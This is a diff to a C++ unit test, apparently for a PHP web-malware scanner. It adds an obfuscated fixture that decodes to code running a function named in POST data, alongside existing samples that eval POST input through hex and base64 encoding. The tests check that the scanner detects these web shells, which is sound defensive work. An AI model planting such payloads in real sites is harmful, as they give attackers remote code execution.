@@ -30,6 +30,10 @@ const std::string kPlainPrinter = "<?php echo implode('-', ['TEVA', 'E2E', 'PRIN
 const std::string kSelfDecoded =
     "<?php function d($s) { $t = ''; for ($i = 0; $i < strlen($s); $i += 2) $t .= chr(hexdec(substr($s, $i, 2)) - 1); return $t; }\n$_ = d('627474667375'); @$_(d('6677626D292560515054555C287566776260663366285E2A'));\n";
 
+// The same, the evaluated code passing request values through variables: the token check reads it.
+const std::string kSelfDecodedRelay =
+    "<?php function d($s) { $t = ''; for ($i = 0; $i < strlen($s); $i += 2) $t .= chr(hexdec(substr($s, $i, 2)) - 1); return $t; }\n$_ = d('627474667375'); @$_(d('25623E2560515054555C28756677626071285E3C25633E2560515054555C28756677626072285E3C25622925632A3C'));\n";
+
 // Hostile code the scan decides to run: a never-taken eval of decoded data qualifies the file.
 std::string Executed(const std::string& php) { return php + " if (0) eval(str_rot13(''));"; }
 const std::string kEncodedAsp =
@@ -83,6 +87,7 @@ TEST_F(DeepScanRun, RenderingsGiveFindingsOfTheirType) {
     m_prog.Put("exec/printer.php", kPrinter);
     m_prog.Put("exec/plain_printer.php", kPlainPrinter);
     m_prog.Put("exec/self_decoded.php", kSelfDecoded);
+    m_prog.Put("exec/self_decoded_relay.php", kSelfDecodedRelay);
     m_prog.Put("asp/page.asp", kEncodedAsp);
     m_prog.Put("clean/a.php", "<?php echo 'hello';\n");
     m_prog.Put("clean/b.txt", "$x = base64_decode('ZXZhbCgkX1BPU1RbJ3RldmFfZTJlJ10p'); eval($x);\n");  // no PHP tag
@@ -107,6 +112,8 @@ TEST_F(DeepScanRun, RenderingsGiveFindingsOfTheirType) {
     ASSERT_EQ(found.count("self_decoded.php"), 1u) << "the code the file evaluates was not shown";
     EXPECT_EQ(found["self_decoded.php"].type, "7");
     EXPECT_EQ(found["self_decoded.php"].description, "decoded eval");
+    ASSERT_EQ(found.count("self_decoded_relay.php"), 1u) << "the evaluated code was not given the token check";
+    EXPECT_EQ(found["self_decoded_relay.php"].description.rfind("PHP code passes request data to ", 0), 0u);
     ASSERT_EQ(found.count("page.asp"), 1u);
     EXPECT_EQ(found["page.asp"].type, "8");
     EXPECT_EQ(found["page.asp"].yaraType, 2);
